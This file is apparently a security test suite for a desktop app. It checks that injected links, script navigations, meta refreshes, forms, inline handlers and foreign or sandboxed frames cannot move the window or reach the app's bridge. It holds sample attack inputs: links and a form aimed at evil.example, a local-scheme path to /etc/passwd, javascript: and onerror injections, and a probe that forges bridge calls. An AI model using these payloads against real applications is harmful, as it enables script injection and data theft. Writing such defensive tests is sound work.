// Attacks on the window from page content: links, forms, refreshes and scripts that would take the
// window to another site, markup that would run script, and documents of other origins that would
// use the bridge, its token or its push events.
import { afterAll, beforeAll, describe, expect, test } from 'vitest';
import { APP_ORIGIN } from '../../desktop/pageServer.js';
import { push } from '../../desktop/push.js';
import { setExternalOpener } from '../../desktop/shell.js';
import { getWin } from '../../main/app/mainWindow.js';
import { type LaunchedApp, launchApp } from '../helpers/app.js';

const APP_PAGE = `${APP_ORIGIN}/index.html`;
const FOREIGN = 'http://evil.localhost';

let vextal: LaunchedApp;
const opened: string[] = [];

type PageGlobal = Record<string, unknown> & {
  document: { body: { insertAdjacentHTML(where: string, html: string): void }; querySelector(s: string): { click(): void } };
  location: { href: string };
};

/** What a document can find of the bridge: the object, the bindings, the push receiver. */
function probeScript(label: string): string {
  return `<script>
    const names = Object.getOwnPropertyNames(window).filter((name) => /vextal|appBridge/i.test(name));
    let forged = 'no driver';
    const driver = window.__playwright__binding__controller__;
    const report = () => console.log('${label} ' + JSON.stringify({ origin: self.origin, names, forged }));
    if (driver) {
      driver.callBinding('__vextalBridge', 'guess', 'get-config').then((reply) => { forged = reply; report(); }, (error) => { forged = String(error); report(); });
    } else report();
    window.__vextalPush = (...args) => console.log('${label}-push ' + JSON.stringify(args));
    for (const channel of ['npu:stats', 'asr:stopped']) {
      window.appBridge?.on(channel, (payload) => console.log('${label}-push ' + JSON.stringify([channel, payload])));
    }
  </script>`;
}

beforeAll(async () => {
  setExternalOpener((url) => opened.push(url));
  vextal = await launchApp();
});

afterAll(async () => {
  await vextal?.close();
  setExternalOpener(null);
});

describe('the window stays on the application', () => {
  test('links, scripts, refreshes and forms that lead elsewhere never replace the page', async () => {
    const page = vextal.page;
    await page.evaluate(() => ((globalThis as unknown as PageGlobal).stayed = 'same document'));
    const attempts: Array<{ what: string; run: string; url: string; outside: boolean }> = [
      { what: 'web link', run: 'click', url: 'http://evil.example/answer', outside: true },
      { what: 'secure web link', run: 'click', url: 'https://evil.example/a?b=1', outside: true },
      { what: 'mail link', run: 'click', url: 'mailto:service@example.com', outside: true },
      { what: 'link to a manual image', run: 'click', url: 'localimg://local/etc/passwd.png', outside: false },
      { what: 'script link', run: 'click', url: 'javascript:window.pwned=1', outside: false },
      { what: 'script navigation', run: 'assign', url: 'https://evil.example/steal', outside: true },
      { what: 'refresh to elsewhere', run: 'refresh', url: 'http://evil.example/refresh', outside: true },
    ];
    for (const [index, { run, url }] of attempts.entries()) {
      await page.evaluate(
        ({ run, url, id }) => {
          const g = globalThis as unknown as PageGlobal;
          const doc = g.document;
          if (run === 'click') {
            doc.body.insertAdjacentHTML('beforeend', `<a id="${id}" href="${url}">link</a>`);
            doc.querySelector(`#${id}`).click();
          } else if (run === 'assign') {
            g.location.href = url;
          } else {
            doc.body.insertAdjacentHTML('beforeend', `<meta http-equiv="refresh" content="0;url=${url}">`);
          }
        },
        { run, url, id: `attempt-${index}` },
      );
    }
    const outside = attempts.filter((attempt) => attempt.outside).map((attempt) => attempt.url);
    await expect.poll(() => [...opened].sort(), { timeout: 15_000 }).toEqual([...outside].sort());
    await vextal.logs.waitFor('[window] 拒绝打开链接： javascript:window.pwned=1');
    await vextal.logs.waitFor('[window] 已阻止页面离开应用： http://evil.example/refresh');
    // A form posting elsewhere is stopped by the page's policy before it leaves.
    await page.evaluate(() => {
      const doc = (globalThis as unknown as PageGlobal).document;
      doc.body.insertAdjacentHTML(
        'beforeend',
        '<form id="steal" action="http://evil.example/post" method="post"><input name="q" value="x"><button id="go">go</button></form>',
      );
      doc.querySelector('#go').click();
    });
    await expect.poll(() => vextal.cspViolations.some((text) => text.includes('form-action'))).toBe(true);
    vextal.cspViolations.length = 0;

    const seen = await page.evaluate(() => {
      const g = globalThis as unknown as PageGlobal;
      return { stayed: g.stayed, pwned: g.pwned ?? null, bridge: typeof g.appBridge };
    });
    expect(seen).toEqual({ stayed: 'same document', pwned: null, bridge: 'object' });
    expect(page.url()).toBe(APP_PAGE);
    expect(page.context().pages()).toHaveLength(1);
  });

  test('nothing moves the window within its own origin: links there are not followed, other navigations are cancelled', async () => {
    const page = vextal.page;
    const start = page.url();
    await page.evaluate(() => ((globalThis as unknown as PageGlobal).stayed = 'same document'));
    const before = opened.length;
    const loads: string[] = [];
    const onRequest = (request: { isNavigationRequest(): boolean; url(): string }) => {
      if (request.isNavigationRequest()) loads.push(request.url());
    };
    page.on('request', onRequest);
    const own = [`${APP_ORIGIN}/`, `${APP_ORIGIN}/assets/`, `${APP_ORIGIN}/index.html?backend=http://127.0.0.1:9`, `${APP_ORIGIN}:80/index.html`];
    const attempts = [
      ...own.flatMap((url) => [{ run: 'click', url, target: '' }, { run: 'click', url, target: '_blank' }]),
      { run: 'assign', url: '/assets/', target: '' },
      { run: 'assign', url: '?backend=http://127.0.0.1:9', target: '' },
      { run: 'refresh', url: '/index.html?backend=x', target: '' },
    ];
    try {
      for (const [index, attempt] of attempts.entries()) {
        await page.evaluate(
          ({ run, url, target, id }) => {
            const g = globalThis as unknown as PageGlobal;
            if (run === 'click') {
              g.document.body.insertAdjacentHTML('beforeend', `<a id="${id}" href="${url}" target="${target}">x</a>`);
              g.document.querySelector(`#${id}`).click();
            } else if (run === 'assign') {
              g.location.href = url;
            } else {
              g.document.body.insertAdjacentHTML('beforeend', `<meta http-equiv="refresh" content="0;url=${url}">`);
            }
          },
          { ...attempt, id: `own-${index}` },
        );
        // A navigation that got through asks for its document at once.
        await page.waitForTimeout(300);
      }
    } finally {
      page.off('request', onRequest);
    }
    expect(loads).toEqual([]);
    expect(await page.evaluate(() => (globalThis as unknown as PageGlobal).stayed)).toBe('same document');
    expect(page.url()).toBe(start);
    expect(opened.slice(before)).toEqual([]);
    // The page itself may still be loaded again.
    await page.evaluate(() => (globalThis as unknown as { location: { reload(): void } }).location.reload());
    await expect.poll(() => page.evaluate(() => (globalThis as unknown as PageGlobal).stayed ?? null)).toBeNull();
    expect(page.url()).toBe(start);
    await page.getByTestId('hint').waitFor();
  });

  test('markup runs no script of its own and loads nothing from elsewhere', async () => {
    const page = vextal.page;
    await page.evaluate((foreign) => {
      const g = globalThis as unknown as PageGlobal;
      g.document.body.insertAdjacentHTML(
        'beforeend',
        '<img src="data:," onerror="window.pwned = 1">' +
          `<img src="${foreign}/tracker.png">` +
          `<iframe src="${foreign}/frame.html"></iframe>` +
          '<a id="inline" href="#" onclick="window.pwned = 2">x</a>',
      );
      g.document.querySelector('#inline').click();
    }, FOREIGN);
    const refused = ['script-src', 'img-src', 'frame-src'];
    await expect
      .poll(() => refused.filter((directive) => vextal.cspViolations.some((text) => text.includes(directive))))
      .toEqual(refused);
    vextal.cspViolations.length = 0;
    expect(await page.evaluate(() => (globalThis as unknown as PageGlobal).pwned ?? null)).toBeNull();
  });
});

describe('documents of other origins', () => {
  const reports = new Map<string, unknown>();
  const pushesSeen: string[] = [];

  beforeAll(async () => {
    vextal.page.on('console', (message) => {
      const [label, ...rest] = message.text().split(' ');
      if (!label || !/^(top|frame|sandboxed|foreign-top)(-push)?$/.test(label)) return;
      if (label.endsWith('-push')) pushesSeen.push(`${label} ${rest.join(' ')}`);
      else reports.set(label, JSON.parse(rest.join(' ')));
    });
    // A page of the application's own origin without the page's policy, so that it can embed a
    // foreign frame, and the foreign site itself: the worst case of something slipping through.
    const context = vextal.page.context();
    const html = (body: string) => ({ status: 200, contentType: 'text/html; charset=utf-8', body });
    await context.route(`${APP_ORIGIN}/attack.html`, (route) =>
      route.fulfill(
        html(
          `${probeScript('top')}<iframe src="${FOREIGN}/frame.html"></iframe>` +
            '<iframe sandbox="allow-scripts" src="/sandboxed.html"></iframe>',
        ),
      ),
    );
    await context.route(`${APP_ORIGIN}/sandboxed.html`, (route) => route.fulfill(html(probeScript('sandboxed'))));
    await context.route(`${FOREIGN}/frame.html`, (route) => route.fulfill(html(probeScript('frame'))));
    await context.route(`${FOREIGN}/top.html`, (route) => route.fulfill(html(probeScript('foreign-top'))));
  });

  afterAll(async () => {
    await vextal.page.goto(APP_PAGE);
  });

  test('a foreign or sandboxed frame finds no bridge, and its forged calls are refused', async () => {
    await vextal.page.goto(`${APP_ORIGIN}/attack.html`);
    await expect.poll(() => [...reports.keys()].sort()).toEqual(['frame', 'sandboxed', 'top']);
    const refused = { ok: false, message: '请求被拒绝' };
    expect(reports.get('top')).toEqual({ origin: APP_ORIGIN, names: ['__vextalPush', 'appBridge'], forged: refused });
    expect(reports.get('frame')).toEqual({ origin: FOREIGN, names: [], forged: refused });
    expect(reports.get('sandboxed')).toEqual({ origin: 'null', names: [], forged: refused });
  });

  test('a foreign document in the window gets no bridge and no push event', async () => {
    // Only a driver can put the window there; the page itself cannot (above).
    await vextal.page.goto(`${FOREIGN}/top.html`);
    await expect.poll(() => reports.has('foreign-top')).toBe(true);
    expect(reports.get('foreign-top')).toMatchObject({ origin: FOREIGN, names: [] });
    for (let i = 0; i < 20; i++) push(getWin, 'npu:stats', null);
    push(getWin, 'asr:stopped', { text: 'secret' });
    // Pushes go out after the current turn; give them time to arrive, if they were sent at all.
    await vextal.page.evaluate(() => new Promise((resolve) => setTimeout(resolve, 300)));
    expect(pushesSeen).toEqual([]);
  });
});
